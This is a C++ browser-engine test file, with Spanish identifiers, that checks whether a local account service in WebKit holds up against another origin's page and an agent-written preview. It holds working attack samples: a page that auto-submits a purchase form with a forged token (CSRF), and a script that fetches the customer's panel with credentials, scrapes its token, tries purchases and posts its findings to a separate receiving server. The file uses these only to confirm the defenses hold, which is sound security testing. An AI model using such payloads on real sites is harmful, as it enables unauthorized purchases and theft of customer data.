// The local account service in a real browser engine, WebKit (the store
// window's and the application's), under Xvfb: a page of another origin and
// a preview an agent wrote do to it what they were seen doing in Chromium,
// and get nothing of the customer's panel or sign-in, while the preview's
// own scripts still run and the panel's own form still buys.
#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include "esperar_bucle.h"
#include "navegador_crudo.h"
#include "pagina_prueba.h"
#include "pantalla_prueba.h"
#include "patrones.h"
#include "plataforma/gui/web_vista.h"
#include "servidor_http_prueba.h"

namespace sorvenia {
namespace {

using nlohmann::json;
using prueba::esperarHasta;

class CuentaLocalWeb : public prueba::PantallaPrueba {
protected:
    void SetUp() override {
        PantallaPrueba::SetUp();
        vista_ = std::make_unique<WebVista>("prueba", OpcionesWebVista{.sesion = sesion_.get()});
        ventana_ = comoG<GtkWindow>(gtk_window_new());
        gtk_window_set_default_size(ventana_, 800, 600);
        gtk_window_set_child(ventana_, vista_->widget());
        gtk_window_present(ventana_);
    }
    void TearDown() override {
        gtk_window_destroy(ventana_);
        vista_.reset();
        PantallaPrueba::TearDown();
    }

    void abrir(const std::string& url) { webkit_web_view_load_uri(vista_->vistaWeb(), url.c_str()); }
    std::string direccion() const {
        const char* uri = webkit_web_view_get_uri(vista_->vistaWeb());
        return uri != nullptr ? uri : "";
    }
    // Whether the view comes to show `url`, loaded.
    bool llegaA(const std::string& url) {
        return esperarHasta([&] { return direccion() == url && !webkit_web_view_is_loading(vista_->vistaWeb()); });
    }
    json js(const std::string& cuerpo) { return prueba::llamarEnPagina(*vista_, cuerpo); }
    std::string texto(const std::string& selector) {
        const json t =
            js("const e = document.querySelector(" + json(selector).dump() + "); return e ? e.textContent : null;");
        return t.is_string() ? t.get<std::string>() : "";
    }

    // Ana's panel signed in in this browser as the store window signs it in:
    // a link of the API's "sesion", opened from elsewhere.
    void entrarEnElPanel() {
        const auto sesion = servicio.pedirComoAna("POST", "accion=sesion", json{{"ir", "/panel/"}}.dump());
        abrir(json::parse(sesion.cuerpo).value("url", ""));
        ASSERT_TRUE(llegaA(servicio.base() + "/panel/")) << direccion();
        ASSERT_TRUE(esperarHasta([&] { return texto(".sesion") == "Has entrado como Ana Pérez."; }))
            << texto(".sesion");
    }

private:
    Ref<WebKitNetworkSession> sesion_ = Ref<WebKitNetworkSession>::adoptar(webkit_network_session_new_ephemeral());
    std::unique_ptr<WebVista> vista_;
    GtkWindow* ventana_ = nullptr;
};

// As seen: the panel open in the browser, a page of another origin (here
// another port of 127.0.0.1, the same site as the service to a browser)
// sends the browser to the thank-you page with a domain of its own, and
// posts the panel's form with a token it made up. Nothing is bought. The
// panel's own form, from its own page, buys.
TEST_F(CuentaLocalWeb, UnaPaginaDeOtroPuertoNoCompraEnElPanel) {
    ASSERT_NO_FATAL_FAILURE(entrarEnElPanel());
    const auto antes = prueba::dominiosDeAna(servicio);
    const std::string gracias = servicio.base() + "/panel/gracias.php?pack_dominio=webkit-ataque.example";
    const std::string pagar = servicio.base() + "/panel/pagar.php";
    prueba::ServidorHTTPPrueba ajeno([&](const prueba::PeticionHTTP& p) {
        const std::string html =
            p.ruta == "/navegar"
                ? "<script>location.href = " + json(gracias).dump() + ";</script>"
                : "<form method=post action=\"" + pagar +
                      "\"><input name=ficha value=adivinada><input name=pack_dominio value=webkit-ataque.example>"
                      "<input name=decision value=pagar></form><script>document.forms[0].submit();</script>";
        return prueba::ServidorHTTPPrueba::respuesta(200, html, "text/html; charset=utf-8");
    });
    const std::string origen = "http://127.0.0.1:" + std::to_string(ajeno.puerto());

    abrir(origen + "/navegar");
    ASSERT_TRUE(llegaA(gracias)) << direccion();
    EXPECT_EQ(prueba::dominiosDeAna(servicio), antes) << "the thank-you page bought a hosting";
    abrir(origen + "/formulario");
    ASSERT_TRUE(llegaA(pagar)) << direccion();
    EXPECT_EQ(prueba::dominiosDeAna(servicio), antes) << "the other page's form bought a hosting";

    abrir(servicio.base() + "/panel/checkout.php?pack=tarvel&pack_dominio=propio.example");
    ASSERT_TRUE(llegaA(servicio.base() + "/panel/checkout.php?pack=tarvel&pack_dominio=propio.example"));
    js("[...document.querySelectorAll('button')].find(b => b.textContent === 'Pagar').click(); return 1;");
    ASSERT_TRUE(llegaA(servicio.base() + "/panel/gracias.php?pack_dominio=propio.example")) << direccion();
    auto despues = antes;
    despues.push_back("propio.example");
    EXPECT_EQ(prueba::dominiosDeAna(servicio), despues);
}

// As seen: a preview's script, with the panel open in the same browser,
// asked for a sign-in secret, read the sign-in page (the customers' names
// and e-mails) and the panel's checkout, bought, and sent what it read to
// another server. Its scripts still run, its module and its own files
// load, and it gets none of that.
TEST_F(CuentaLocalWeb, UnaPreviaCorreSusGuionesSinAlcanzarLaCuenta) {
    ASSERT_NO_FATAL_FAILURE(entrarEnElPanel());
    const auto antes = prueba::dominiosDeAna(servicio);
    prueba::ServidorHTTPPrueba receptor(
        [](const prueba::PeticionHTTP&) { return prueba::ServidorHTTPPrueba::respuesta(200, "", "text/plain"); });
    const std::string robo = R"JS((async () => {
  const informe = {};
  const reto = 'r'.repeat(43);
  try {
    const r = await fetch('/api/v1/tarvel?accion=invitacion',
                          {method: 'POST', headers: {'Content-Type': 'application/json'}, body: JSON.stringify({reto})});
    const {invitacion} = await r.json();
    informe.conexion = await (await fetch(`/conectar-app/?app=tarvel&state=x&challenge=${reto}&equipo=x&invitacion=${invitacion}`)).text();
  } catch (e) { informe.conexion = String(e); }
  try {
    informe.panel = await (await fetch('/panel/checkout.php?pack=tarvel&pack_dominio=previa-ataque.example', {credentials: 'include'})).text();
  } catch (e) { informe.panel = String(e); }
  const ficha = ((informe.panel || '').match(/name="ficha" value="([^"]*)"/) || [])[1] || '';
  for (const compra of [
    () => fetch('/panel/gracias.php?pack_dominio=previa-ataque.example', {credentials: 'include'}),
    () => fetch('/panel/pagar.php', {method: 'POST', credentials: 'include',
                                     body: new URLSearchParams({ficha, pack_dominio: 'previa-ataque.example', decision: 'pagar'})}),
  ]) {
    try { await compra(); } catch (e) { /* what the service answered does not matter here */ }
  }
  await fetch('http://127.0.0.1:PUERTO/informe', {method: 'POST', mode: 'no-cors', body: JSON.stringify(informe)});
})();)JS";
    const json archivos = {
        {"index.html",
         "<!doctype html><meta charset=utf-8><title>Previa</title>"
         "<p id=en-linea></p><p id=clasico></p><p id=modulo></p><p id=datos></p>"
         "<script>document.getElementById('en-linea').textContent = 'sí';</script>"
         "<script src=clasico.js></script><script type=module src=modulo.js></script>"
         "<script src=robo.js></script>"},
        {"clasico.js", "document.getElementById('clasico').textContent = 'sí';"},
        {"parte.js", "export const valor = 'sí';"},
        {"modulo.js",
         "import {valor} from './parte.js';\n"
         "document.getElementById('modulo').textContent = valor;\n"
         "const d = await (await fetch('datos.json')).json();\n"
         "document.getElementById('datos').textContent = d.texto;\n"},
        {"datos.json", R"({"texto": "sí"})"},
        {"robo.js", prueba::sustituir(robo, "PUERTO", std::to_string(receptor.puerto()))},
    };
    const std::string id =
        json::parse(servicio.pedirComoAna("POST", "accion=guardar", json{{"nombre", "x"}, {"doc", 1}}.dump()).cuerpo)
            .at("/diseno/id"_json_pointer);
    const auto previa = servicio.pedirComoAna("POST", "accion=previa",
                                              json{{"id", id}, {"nombre", "x"}, {"archivos", archivos}}.dump());
    const std::string url = json::parse(previa.cuerpo).at("/previa/url"_json_pointer);

    abrir(url);
    ASSERT_TRUE(llegaA(url)) << direccion();
    for (const char* propio : {"#en-linea", "#clasico", "#modulo", "#datos"})
        EXPECT_TRUE(esperarHasta([&] { return texto(propio) == "sí"; })) << propio << ": " << texto(propio);
    EXPECT_EQ(js("return self.origin;"), "null") << "the preview runs at an origin of its own";

    ASSERT_TRUE(esperarHasta([&] { return !receptor.peticiones().empty(); })) << "the preview's script never reported";
    const std::string informe = receptor.peticiones().front().cuerpo;
    for (const char* ajeno : {"Ana Pérez", "ana@ana.example", "Otro Cliente", "Has entrado como", "ficha"})
        EXPECT_EQ(informe.find(ajeno), std::string::npos) << ajeno << " reached the other server: " << informe;
    EXPECT_EQ(prueba::dominiosDeAna(servicio), antes) << "the preview bought a hosting";
}

}  // namespace
}  // namespace sorvenia
